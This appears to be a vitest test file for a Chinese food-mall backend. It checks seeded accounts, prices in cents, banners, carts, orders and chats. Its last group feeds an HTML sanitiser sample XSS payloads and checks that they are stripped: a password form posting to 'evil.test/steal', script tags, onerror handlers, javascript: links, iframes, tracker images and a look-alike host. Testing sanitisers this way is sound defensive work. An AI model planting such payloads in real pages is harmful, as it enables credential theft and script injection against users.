/*
 * Tests what the seed leaves in the database, mostly by calling the same endpoints the app calls
 * and by reading tables directly where a stored value matters. One group fills an empty server
 * with a tiny hand-written catalogue, so exact numbers can be expected. Another starts a server
 * with its seed option and checks the demo shoppers' balances, orders, carts and chats, and a last
 * one seeds rich text full of forbidden markup. Each group shares one server that is started and
 * filled before its tests run, and signs in with the same demo password the seed hashes.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { DemoCatalogue } from '../demo/types';
import { richTextCleaner } from '../security/richText';
import { startServer, type TestServer } from '../test/helpers';
import { stmt } from './index';
import { DEMO_SHOPPERS, demoPassword, seed } from './seed';

/**
 * The rows are chosen to make the tests bite. Store 1 belongs to 13800000002, who is also a demo
 * shopper, so two entries must merge into one account. The owner merchant02 appears in no other
 * list. The banner with sort 2 stands before the one with sort 1, so insertion order would give
 * the wrong answer, and a third banner sits in another position.
 */
const tiny: DemoCatalogue = {
  storeTypes: [{ id: 1, name: '美食', icon: '/files/demo/type/1.svg', sort: 1 }],
  stores: [
    {
      id: 1,
      storeName: '小源的店',
      storeAvatar: '/files/demo/store/1.svg',
      storeScore: 4.8,
      monthlySales: 120,
      storeStatus: 0,
      storePhone: '029-1',
      storeTypeId: 1,
      province: '陕西省',
      city: '西安市',
      district: '雁塔区',
      ownerAccount: '13800000002',
      ownerNickName: '小源',
    },
    {
      id: 2,
      storeName: '别家',
      storeAvatar: '',
      storeScore: 4,
      monthlySales: 1,
      storeStatus: 1,
      storePhone: '029-2',
      storeTypeId: 1,
      province: '陕西省',
      city: '西安市',
      district: '碑林区',
      ownerAccount: 'merchant02',
      ownerNickName: '老板',
    },
  ],
  categories: [{ id: 1, storeInformationId: 1, name: '招牌', sort: 1 }],
  goods: [
    {
      id: 7,
      storeInformationId: 1,
      goodsCategoryId: 1,
      name: '肉夹馍',
      price: 12.5,
      inventory: 50,
      mainImage: '/files/demo/goods/7.svg',
      carouselImage: '/files/demo/goods/7.svg',
      introduction: '<p>好吃</p>',
      goodsRuleType: 1,
      deliveryFeeFlag: 1,
      deliveryFeePrice: 3,
      sales: 10,
      status: 0,
      attrs: [{ value: '辣度', detail: ['微辣', '特辣'] }],
      values: [
        { sku: '微辣', price: 12.5, inventory: 20, image: '' },
        { sku: '特辣', price: 13, inventory: 30, image: '' },
      ],
    },
  ],
  reviewers: [{ account: 'reviewer01', nickName: '食客', avatar: '/files/demo/avatar/1.svg' }],
  comments: [
    { goodsId: 7, reviewerAccount: 'reviewer01', starNum: 5, content: '正宗', imgs: '', sku: '微辣', createTime: '2024-05-01 12:00:00' },
  ],
  banners: [
    { pictureUrl: '/files/demo/banner/2.svg', picturePosition: 0, innerOutNo: 3, remark: '<p>二</p>', sort: 2 },
    { pictureUrl: '/files/demo/banner/1.svg', picturePosition: 0, innerOutNo: 0, remark: '', sort: 1 },
    { pictureUrl: '/files/demo/banner/3.svg', picturePosition: 1, innerOutNo: 0, remark: '', sort: 1 },
  ],
  dicts: [{ dictType: 'tt_feedback_type', dictLabel: '其他', dictSort: 1 }],
  configs: [{ configKey: 'hdhw_version', configValue: '1.0.0' }],
  contents: [{ textType: '0', content: '<p>协议</p>' }],
};

/**
 * Used by the first group only, but its hooks stand at file level, so it starts before all groups
 * and closes after the last one.
 */
let server: TestServer;

beforeAll(async () => {
  server = await startServer();
  // No password is passed, so the seed falls back to demoPassword(), which is what signIn sends.
  await seed(server.db, tiny);
});
afterAll(() => server.close());

/**
 * Answers the whole envelope: callers read `data` for the session token or `code` for the outcome.
 */
const signIn = (account: string) => server.call('login', { loginAccount: account, loginPassword: demoPassword(), nickName: 'x' });

describe('seeding', () => {
  it('creates both demo shoppers with balance and reuses a shopper who owns a store', async () => {
    const token = (await signIn('13800000002')).data as string;
    const me = (await server.call('getUserInfoApi', {}, token)).data as {
      id: number;
      nickName: string;
      accountAmount: number;
      merchantFlag: number;
      invitationCode: string;
    };
    // merchantFlag 2 comes from the store entry, merged into the shopper entry that was added
    // first.
    expect(me).toMatchObject({ nickName: '小源', merchantFlag: 2 });
    // The shopper entry brings 3,650,000 cents and the store owner entry 0, so letting the owner
    // entry win would lose the opening balance.
    expect(me.accountAmount).toBeGreaterThan(0);
    expect(me.invitationCode).not.toBe('');
    const store = (await server.call('getStoreInformationInfoApi', { id: 1 })).data as { userId: number };
    expect(store.userId).toBe(me.id);
    expect((await signIn('13800000001')).code).toBe(200);
    expect((await signIn('merchant02')).code).toBe(200);
    // A second row for the same login would mean that the shopper and the store owner were
    // inserted separately.
    expect((stmt(server.db, "SELECT COUNT(*) AS n FROM users WHERE login_account = '13800000002'").get() as { n: number }).n).toBe(1);
  });

  it('stores money as cents and answers yuan', async () => {
    // Read from the table, since the endpoints answer yuan: 12.5 becomes 1250 cents and 3 becomes
    // 300.
    expect(stmt(server.db, 'SELECT price_cents, delivery_fee_cents FROM goods WHERE id = 7').get()).toEqual({
      price_cents: 1250,
      delivery_fee_cents: 300,
    });
    const goods = (await server.call('getGoodsInfoApi', { id: 7 })).data as { price: number; deliveryFeePrice: number };
    expect(goods).toMatchObject({ price: 12.5, deliveryFeePrice: 3 });
    // The dearer combination costs 13 while the goods row says 12.5, so this also shows that the
    // price comes from the value record.
    const value = await server.call('getGoodsAttrValueInfoApi', { goodsId: 7, sku: '特辣' });
    expect(value.data).toMatchObject({ price: 13, inventory: 30 });
  });

  it('answers banners of one position in their sort order', async () => {
    const res = await server.call('getBannerApi', { picturePosition: 0, pageNum: 1, pageSize: 20 });
    expect((res.rows as { pictureUrl: string }[]).map((b) => b.pictureUrl)).toEqual([
      '/files/demo/banner/1.svg',
      '/files/demo/banner/2.svg',
    ]);
    // The catalogue holds three banners; the one in position 1 must not be counted.
    expect(res.total).toBe(2);
  });
});

describe('the demo mall', () => {
  let demo: TestServer;
  beforeAll(async () => {
    // A database of its own, apart from the tiny catalogue's, so counts and ids of the two never
    // mix.
    demo = await startServer({ seed: true });
  });
  afterAll(() => demo.close());

  it('lets a demo shopper sign in and browse the home region', async () => {
    const login = await demo.call('login', { loginAccount: '13800000001', loginPassword: demoPassword(), nickName: '小龙' });
    expect(login.code).toBe(200);
    const home = await demo.call('getStoreInformationListApi', {
      pageNum: 1,
      pageSize: 10,
      storeTypeId: '',
      prevince: '陕西省',
      city: '西安市',
      district: '雁塔区',
    });
    expect(home.rows?.length).toBeGreaterThan(0);
  });

  // Unlike signIn above, this answers just the token and does not look at the code.
  const signInDemo = async (account: string) =>
    (await demo.call('login', { loginAccount: account, loginPassword: demoPassword(), nickName: 'x' })).data as string;

  it('gives the demo shoppers the identity, earnings and merchant state the my tab shows', async () => {
    // Promise.all keeps the order of its input, so records[0] is 13800000001 whichever call
    // finishes first.
    const records = await Promise.all(
      ['13800000001', '13800000002'].map(async (account) => (await demo.call('getUserInfoApi', {}, await signInDemo(account))).data),
    );
    expect(records[0]).toMatchObject({
      nickName: '小龙',
      userIdentity: 2,
      ttUserIdentity: { id: 2, name: '金牌会员' },
      merchantFlag: 0,
    });
    expect(records[1]).toMatchObject({
      nickName: '小源',
      userIdentity: 0,
      ttUserIdentity: null,
      userIdentityAuditStatus: 2,
      merchantFlag: 2,
    });
    // accountAmount is in yuan, so the bound is 1000 yuan and not 1000 cents.
    for (const r of records as { avatar: string; accountAmount: number; userIdentityAuditFailureReason: string }[]) {
      expect(r.avatar).toMatch(/^\/files\/demo\/avatar\/\d+\.svg$/);
      expect(r.accountAmount).toBeGreaterThan(1000);
    }
    expect((records[1] as { userIdentityAuditFailureReason: string }).userIdentityAuditFailureReason).not.toBe('');
  });

  it('holds the customer service phone the my tab dials', async () => {
    expect(await demo.call('getRuleKeyApi', { configKey: 'customer.service.phone' })).toMatchObject({ code: 200, data: '400-888-6688' });
  });

  it.each(['13800000001', '13800000002'])('gives shopper %s an address book with one default and a cart of two stores', async (account) => {
    const token = await signInDemo(account);
    const book = await demo.call('getAddressListApi', { pageNum: 1, pageSize: 10 }, token);
    const addresses = book.rows as { defaultFlag: string; latitude: number | null; address: string }[];
    expect(addresses.length).toBeGreaterThanOrEqual(2);
    // The expected list is built from the answer's own length: three addresses give ['1', '0',
    // '0']. It therefore fails when the default is not first, when there are two defaults, and
    // when the book is empty.
    expect(addresses.map((a) => a.defaultFlag)).toEqual(['1', ...addresses.slice(1).map(() => '0')]);
    expect(addresses.every((a) => a.latitude !== null && a.address.startsWith('陕西省'))).toBe(true);
    const cart = await demo.call('getGoodsCartListApi', { pageNum: 1, pageSize: 10 }, token);
    const groups = cart.rows as {
      storeStatus: number;
      status: number;
      ttGoodsCartList: { cartNum: number; ttGoodsAttrValue: { inventory: number } }[];
    }[];
    // The total counts store groups, not cart lines.
    expect(cart.total).toBe(2);
    for (const group of groups) {
      expect(group).toMatchObject({ storeStatus: 0, status: 0 });
      // A cart line above the stock of its chosen combination could not be bought as it stands, so
      // the seeded quantities have to stay within it.
      for (const line of group.ttGoodsCartList) expect(line.cartNum).toBeLessThanOrEqual(line.ttGoodsAttrValue.inventory);
    }
    // Two groups with at least three lines between them mean that one store has more than one line
    // in the cart.
    expect(groups.flatMap((x) => x.ttGoodsCartList).length).toBeGreaterThanOrEqual(3);
  });

  it('gives each demo shopper a balance to pay from and orders in every state', async () => {
    // Takes the accounts from the seed's own list, because the opening balance is needed for the
    // ledger sum at the end. The account is passed to each expect as its message, so a failure
    // names the shopper.
    for (const { account, balanceCents } of DEMO_SHOPPERS) {
      const token = (await demo.call('login', { loginAccount: account, loginPassword: demoPassword(), nickName: 'x' })).data as string;
      const me = (await demo.call('getUserInfoApi', {}, token)).data as { id: number; accountAmount: number };
      expect(me.accountAmount, account).toBeGreaterThan(10_000);
      const orders = stmt(demo.db, 'SELECT order_status AS s, COUNT(*) AS n FROM orders WHERE user_id = ? GROUP BY order_status').all(
        me.id,
      ) as { s: number; n: number }[];
      expect(
        orders.map((o) => o.s),
        account,
      ).toEqual([0, 1, 2, 3, 7]);
      // Lines carry a state of their own: 4, 5 and 6 occur on lines although no seeded order is in
      // those states.
      const lines = stmt(
        demo.db,
        'SELECT DISTINCT l.order_status AS s FROM order_lines l JOIN orders o ON o.id = l.order_id WHERE o.user_id = ? ORDER BY 1',
      ).all(me.id) as { s: number }[];
      expect(
        lines.map((l) => l.s),
        account,
      ).toEqual([0, 1, 2, 3, 4, 5, 6, 7]);
      const reviewed = (await demo.call('getOrderListApi', { pageNum: 1, pageSize: 50, orderStatus: 3 }, token)).rows as {
        goodsOrderSonDetails: { commentFlag: number }[];
      }[];
      // Exactly two lines may come back, one with each flag. The default sort compares as text,
      // which is fine for single digits.
      expect(reviewed.flatMap((o) => o.goodsOrderSonDetails.map((l) => l.commentFlag)).sort(), account).toEqual([0, 1]);
      // every balance movement has its ledger row; a frozen earning (status 1) is not in the balance
      const moved = stmt(
        demo.db,
        'SELECT SUM(CASE WHEN type IN (5, 6, 7) THEN -money_cents ELSE money_cents END) AS net FROM ledger WHERE user_id = ? AND status = 0',
      ).get(me.id) as { net: number };
      // The opening balance is added apart from the ledger sum, so a ledger row for it would count
      // it twice. With 3,650,000 to start, a credit of 5,000 and a payment of 1,200, the balance
      // must be 3,653,800. Rounding is needed because yuan times 100 can miss the whole cent:
      // 19.99 * 100 gives 1998.9999999999998.
      expect(Math.round(me.accountAmount * 100), account).toBe(balanceCents + moved.net);
    }
  });

  it('gives the two shoppers a chat tab with a friend, a store and the platform, and transfers in both states', async () => {
    const [first, second] = await Promise.all(
      DEMO_SHOPPERS.map(async ({ account }) => {
        const token = (await demo.call('login', { loginAccount: account, loginPassword: demoPassword(), nickName: 'x' })).data as string;
        const me = (await demo.call('getUserInfoApi', {}, token)).data as { id: number };
        return { id: me.id, token };
      }),
    );
    const friends = (await demo.call('getImFriendListApi', {}, first.token)).data;
    // beside 小源, a friend the first shopper invited, who sent and got back a transfer
    const groups = (friends as { list: { letter: string; data: { id: number; nickName: string }[] }[]; total: number }).list;
    // Friends arrive grouped by letter; flattening them lets the invited friend be found without
    // knowing her letter.
    const listed = groups.flatMap((g) => g.data);
    expect((friends as { total: number }).total).toBe(2);
    // 小源 is filed under X, from the pinyin of her name. The comparison is with a list of one, so
    // the other friend may not share that letter.
    expect(groups.find((g) => g.letter === 'X')?.data).toEqual([expect.objectContaining({ id: second.id, nickName: '小源' })]);
    // With a total of two and 小源 being one of them, the remaining entry is the invited friend.
    const invited = listed.find((f) => f.id !== second.id)!;
    // parent_id names the inviter, which ties the friend to the first shopper.
    expect(stmt(demo.db, 'SELECT parent_id AS p FROM users WHERE id = ?').get(invited.id)).toEqual({ p: first.id });
    // 小源 keeps a store too, so she is listed beside the store the first shopper asked
    const merchants = (await demo.call('getMerchantListApi', {}, first.token)).data as { list: { data: { id: number }[] }[] };
    expect(merchants.list.flatMap((g) => g.data.map((c) => c.id)).filter((id) => id !== second.id)).toHaveLength(1);
    const history = (await demo.call('getImMessageListApi', { pageNum: 1, pageSize: 15, receiver: second.id }, first.token)).rows as {
      messageType: string;
      transferStatus?: number;
      content: string;
    }[];
    // Sets are compared, so each of the five message types must occur at least once, in any order
    // and number.
    expect(new Set(history.map((m) => m.messageType))).toEqual(new Set(['0', '1', '2', '3', '4']));
    // Here order and number count: exactly two transfers, state 0 ahead of state 1 in the answered
    // list.
    expect(history.filter((m) => m.messageType === '2').map((m) => m.transferStatus)).toEqual([0, 1]);
    expect(history.find((m) => m.messageType === '1')?.content).toMatch(/^\/files\/demo\//);
    // Receiver 0 is the platform, which has no user id of its own.
    const fromPlatform = (await demo.call('getImMessageListApi', { pageNum: 1, pageSize: 15, receiver: 0 }, second.token)).total;
    expect(fromPlatform).toBe(1);
    // the waiting transfer is the newest message, unread by the one it waits for
    const row = stmt(demo.db, 'SELECT unread_num AS n FROM im_conversations WHERE user_id = ? AND peer_id = ?').get(first.id, second.id);
    // The row is the first shopper's side of the conversation: two messages from 小源 are still
    // unread there.
    expect(row).toEqual({ n: 2 });
  });

  it('gives every multi-combination goods a value record for each first-value choice', async () => {
    const goods = stmt(demo.db, 'SELECT id FROM goods WHERE goods_rule_type = 1').all() as { id: number }[];
    // Without this, an empty result would skip the loop and the test would pass having checked
    // nothing.
    expect(goods.length).toBeGreaterThan(0);
    for (const { id } of goods) {
      const attr = (await demo.call('getGoodsAttrResultInfoApi', { goodsId: id })).data as { attr: { detail: string[] }[] };
      // A combination is keyed by one value from each attribute, joined by commas in attribute
      // order. Taking the first of each gives "微辣" for a single attribute with 微辣 and 特辣, and
      // "a,b" for two attributes that start with a and b.
      const sku = attr.attr.map((a) => a.detail[0]).join(',');
      expect((await demo.call('getGoodsAttrValueInfoApi', { goodsId: id, sku })).code, `goods ${id} sku ${sku}`).toBe(200);
    }
  });
});

describe('rich text written by the seed', () => {
  // Each piece stands for one rule of the cleaner: attributes that could cover the page, form
  // controls, scripts and event handlers, pictures from other hosts (absolute, protocol-relative
  // and inline data), script links, frames and SVG. Mixed in are parts that must survive: the
  // paragraph, two local pictures, an https link and a table cell with colspan.
  const HOSTILE =
    '<p style="position:fixed;inset:0" class="van-overlay" id="app">好物</p>' +
    '<form action="https://evil.test/steal"><input type="password" name="p"><button>登录</button></form>' +
    '<script>alert(1)</script><img src="/x.png" onerror="alert(1)"><img src="https://tracker.test/p.gif">' +
    '<img src="//tracker.test/q.gif"><img src="data:image/gif;base64,R0lGOD"><img src="/files/demo/goods/7.svg">' +
    '<a href="javascript:alert(1)">点我</a><a href="https://example.com/">官网</a><iframe src="https://evil.test"></iframe>' +
    '<svg><a href="/x"><text>矢量</text></a></svg><table><tr><td colspan="2">参数</td></tr></table>';
  // Only the three kinds of field that the seed cleans are replaced; the rest stays as in the tiny
  // catalogue.
  const tainted: DemoCatalogue = {
    ...tiny,
    goods: tiny.goods.map((g) => ({ ...g, introduction: HOSTILE })),
    banners: tiny.banners.map((b) => ({ ...b, remark: HOSTILE })),
    contents: [{ textType: '0', content: HOSTILE }],
  };
  let hosted: TestServer;

  beforeAll(async () => {
    hosted = await startServer();
    // Passing undefined picks the default password, as null would not, and leaves room for the
    // host as fourth argument.
    await seed(hosted.db, tainted, undefined, 'https://mall.example.com');
  });
  afterAll(() => hosted.close());

  it('stores goods introductions, banner texts and content pages cleaned to the allowlist', async () => {
    const intro = ((await hosted.call('getGoodsInfoApi', { id: 7 })).data as { introduction: string }).introduction;
    // No position is asked for, and any row will do as the first, since all banners carry the same
    // text.
    const remark = ((await hosted.call('getBannerApi', { pageNum: 1, pageSize: 10 })).rows as { remark: string }[])[0].remark;
    const content = ((await hosted.call('getContentInfoApi', { textType: '0' })).data as { content: string }).content;
    for (const html of [intro, remark, content]) {
      expect(html).not.toMatch(/<(script|form|input|button|iframe|svg)\b/i);
      expect(html).not.toMatch(/\b(style|class|id|onerror|action)=/i);
      expect(html).not.toMatch(/javascript:|tracker\.test|data:/i);
      expect(html).toContain('<p>好物</p>');
      // The two pictures must stand side by side: the three between them have to vanish whole,
      // without leaving empty img tags, and the first loses its onerror.
      expect(html).toContain('<img src="/x.png"><img src="/files/demo/goods/7.svg">');
      // The rel attribute is not in the input; the cleaner adds it to the link it keeps.
      expect(html).toContain('<a href="https://example.com/" rel="noopener noreferrer">官网</a>');
      expect(html).toContain('<td colspan="2">参数</td>');
    }
  });

  it('keeps pictures from the service host', async () => {
    const clean = await richTextCleaner('https://mall.example.com');
    // The second address merely begins with the service host's name, so a prefix comparison would
    // let it through; the host has to match as a whole.
    expect(clean('<img src="https://mall.example.com/files/a.png"><img src="https://mall.example.com.evil.test/a.png">')).toBe(
      '<img src="https://mall.example.com/files/a.png">',
    );
    // With no host given, no absolute picture address counts as the service's own, and only the
    // host-less paths would remain.
    expect((await richTextCleaner(null))('<img src="https://mall.example.com/files/a.png">')).toBe('');
  });
});
